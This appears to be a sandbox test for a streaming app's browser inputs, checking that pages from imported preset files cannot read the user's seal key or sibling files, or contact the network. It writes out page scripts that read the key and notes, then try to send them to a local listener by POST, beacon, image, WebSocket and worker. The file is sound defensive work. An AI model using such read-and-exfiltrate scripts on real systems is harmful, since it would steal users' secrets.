// A Browser page from a file, in a preset made elsewhere, reads none of the
// user's files and reaches nothing off the computer. Three pages try: the
// first reads the user's seal key (the key that opens every sealed secret)
// and a file of a sibling folder (the user's other files) by fetch and
// XMLHttpRequest, then sends what it got to a listener (preset_pages.peers.sh)
// by POST, beacon, picture, WebSocket and a worker's fetch; the second
// navigates itself to "../up.html", where its parent folder holds a page
// (which would paint itself magenta) but its own folder none; the third
// replaces itself with a document it made (a blob), which tries the same as
// the first. Opened, the inputs are held (the card); allowed, the first
// page's own style sheet beside it paints it green once it is done (magenta
// had it read anything), the second ends on the engine's error page (the
// page above never shown), the third paints green (magenta: it read
// something), and the listener has still heard nothing from any of them,
// while a page from the network (the http peer) posts to it as before.
// "BrowserBack" from a page of the network returns to the first page with
// its folder and no more.
// preset_pages.check.sh reads the listener's log again.
// peers: http
// time-limit: 180
var work = kvn.readFile("work-folder.txt");
var listener = "http://127.0.0.1:" + JSON.parse(kvn.readFile("test-peers.json")).listener;
var http = JSON.parse(kvn.readFile("peers.json")).http.url;
var key = work + "/home/.config/Kavren/seal.key";
var notes = work + "/sibling/notes.txt";
function numberOf(k) { return show().inputs.filter(function (i) { return i.key === k; })[0].number; }
function pixel(k, point) { return kvn.viewPixels("Input " + numberOf(k), point || "960,540").split(",").map(Number); }
function heard() { return kvn.readFile("listener.log"); }
function onlyControl() { return heard().split("\n").every(function (l) { return l === "" || l.indexOf("/remote") >= 0; }); }
function page(background, script) {
    return "<html><body style='margin: 0; background: " + background + "'><script>" + script + "</script></body></html>";
}

// The key exists: the web password is sealed with it.
kvn.updateSettings(JSON.stringify({web: {password: "pw-for-the-key"}}));
waitFor(function () { return kvn.fileExists(key); }, "the seal key", 10000);
expectTrue(kvn.writeFile("sibling/notes.txt", "the user's notes"), "a file of a sibling folder");

// Reads, sends, then runs `done` with `read`, what it got.
function attempts(done) {
    return "var L = " + JSON.stringify(listener) + ";\n" +
        "async function attempt() {\n" +
        "  var read = '';\n" +
        "  for (var url of " + JSON.stringify(["file://" + key, "../home/.config/Kavren/seal.key", "file://" + notes,
                                         "../sibling/notes.txt"]) + ") {\n" +
        "    try { read += await (await fetch(url)).text(); } catch (e) {}\n" +
        "    try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); read += x.responseText; } catch (e) {}\n" +
        "  }\n" +
        "  var said = read ? read.length + ':' + encodeURIComponent(read) : 'nothing';\n" +
        "  try { await fetch(L + '/post', {method: 'POST', mode: 'no-cors', body: said}); } catch (e) {}\n" +
        "  try { navigator.sendBeacon(L + '/beacon', said); } catch (e) {}\n" +
        "  new Image().src = L + '/picture?' + encodeURIComponent(said);\n" +
        "  try { new WebSocket(L.replace('http', 'ws') + '/socket?' + encodeURIComponent(said)); } catch (e) {}\n" +
        "  try { new Worker(URL.createObjectURL(new Blob([\"fetch('\" + L + \"/worker', {method: 'POST', mode: 'no-cors', " +
        "body: 'w'}); new WebSocket('\" + L.replace('http', 'ws') + \"/worker-socket');\"]))); } catch (e) {}\n" +
        "  setTimeout(function () { " + done + " }, 1500);\n" +
        "}\n" +
        "attempt();\n";
}
expectTrue(kvn.writeFile("page/page.css", ".clean { background: #00C800 !important; } .read { background: #FF00FF !important; }"),
           "the page's style sheet");
expectTrue(kvn.writeFile("page/page.html", "<html><head><link rel='stylesheet' href='page.css'></head>" +
                         "<body style='margin: 0; background: #0000FF'><script>" +
                         attempts("document.body.className = read ? 'read' : 'clean';") + "</script></body></html>"),
           "the page");
// Were it shown, the page above would read the sibling's file as a file of its own folder.
expectTrue(kvn.writeFile("up.html", page("#FF00FF", attempts(""))), "the page above");
expectTrue(kvn.writeFile("up/going-up.html", page("#FFFF00", "setTimeout(function () { location.href = '../up.html'; }, 300);")),
           "the page that goes up");
var made = page("#FFFF00", attempts("document.body.style.background = read ? '#FF00FF' : '#00C800';"));
expectTrue(kvn.writeFile("made/made.html", page("#FFFF00",
    "var made = URL.createObjectURL(new Blob([" + JSON.stringify(made).replace(/<\//g, "<\\/") + "], {type: 'text/html'}));" +
    "setTimeout(function () { location.href = made; }, 300);")), "the page that makes its own");
expectTrue(kvn.writeFile("www/remote.html", page("#0000FF",
    "fetch(" + JSON.stringify(listener + "/remote") + ", {method: 'POST', mode: 'no-cors', body: 'control'})" +
    ".then(function () { document.body.style.background = '#00C800'; });")), "the page from the network");
expectTrue(kvn.writeFile("www/away.html", page("#0080FF", "")), "another page from the network");
var browser = {width: 640, height: 360, css: ""};
function fromFile(k, path) {
    return {key: k, type: "Browser", title: k, state: "Running", source: {path: "file://" + work + path, browser: browser}};
}
var preset = {format: "Kavren-preset", version: "1.0.39", state: {inputs: [
    fromFile("page", "/page/page.html"), fromFile("up", "/up/going-up.html"), fromFile("made", "/made/made.html"),
    {key: "remote", type: "Browser", title: "Remote", state: "Running", source: {path: http + "remote.html", browser: browser}}]}};
expectTrue(kvn.writeFile("elsewhere.kavr", JSON.stringify(preset)), "the preset");

expectEqual(kvn.exec("OpenPreset", "", work + "/elsewhere.kavr"), "", "the preset opened");
expectEqual(show().presetName, "elsewhere", "open");
// Held: the cards, while the page from the network runs and reaches the listener.
["page", "up", "made"].forEach(function (k) {
    waitFor(function () { return nearHex(pixel(k, "200,600"), "8B0000", 40); }, "the held card on " + k, 30000);
});
waitFor(function () { return heard().indexOf("/remote") >= 0; }, "the page from the network reaching the listener", 60000);
waitFor(function () { return nearHex(pixel("remote"), "00C800", 40); }, "the page from the network done", 20000);
expectTrue(onlyControl(), "nothing but the control while held: " + heard());

// Allowed here: the pages run, read nothing, and reach no one.
expectEqual(kvn.exec("AllowPresetProcesses"), "", "allowed from this computer");
waitFor(function () { var c = pixel("page"); return nearHex(c, "00C800", 40) || nearHex(c, "FF00FF", 40); },
        "the page from a file done (its own style sheet loaded)", 60000);
expectTrue(nearHex(pixel("page"), "00C800", 40), "the page read nothing: " + pixel("page"));
waitFor(function () { return !nearHex(pixel("up"), "FFFF00", 40); }, "the page that went up, gone from its own", 30000);
expectTrue(!nearHex(pixel("up"), "FF00FF", 40), "the page above not shown: " + pixel("up"));
waitFor(function () { var c = pixel("made"); return nearHex(c, "00C800", 40) || nearHex(c, "FF00FF", 40); },
        "the page's own document done", 30000);
expectTrue(nearHex(pixel("made"), "00C800", 40), "the page's own document read nothing: " + pixel("made"));
expectTrue(!nearHex(pixel("up"), "FF00FF", 40), "the page above still not shown: " + pixel("up"));
kvn.sleep(1000);  // nothing must come: what is in flight has a moment to land
expectTrue(onlyControl(), "nothing from the pages from files: " + heard());

// The operator's own way back: from a page of the network to the page from a
// file, which comes back with its own folder (its style sheet) and no more.
expectEqual(kvn.exec("BrowserNavigate", "page", http + "away.html"), "", "the page input to a network page");
waitFor(function () { return nearHex(pixel("page"), "0080FF", 40); }, "the network page shown", 30000);
expectEqual(kvn.exec("BrowserBack", "page"), "", "back");
waitFor(function () { var c = pixel("page"); return nearHex(c, "00C800", 40) || nearHex(c, "FF00FF", 40); },
        "the page from a file again, done", 30000);
expectTrue(nearHex(pixel("page"), "00C800", 40), "back, it still read nothing: " + pixel("page"));
"preset pages ok";
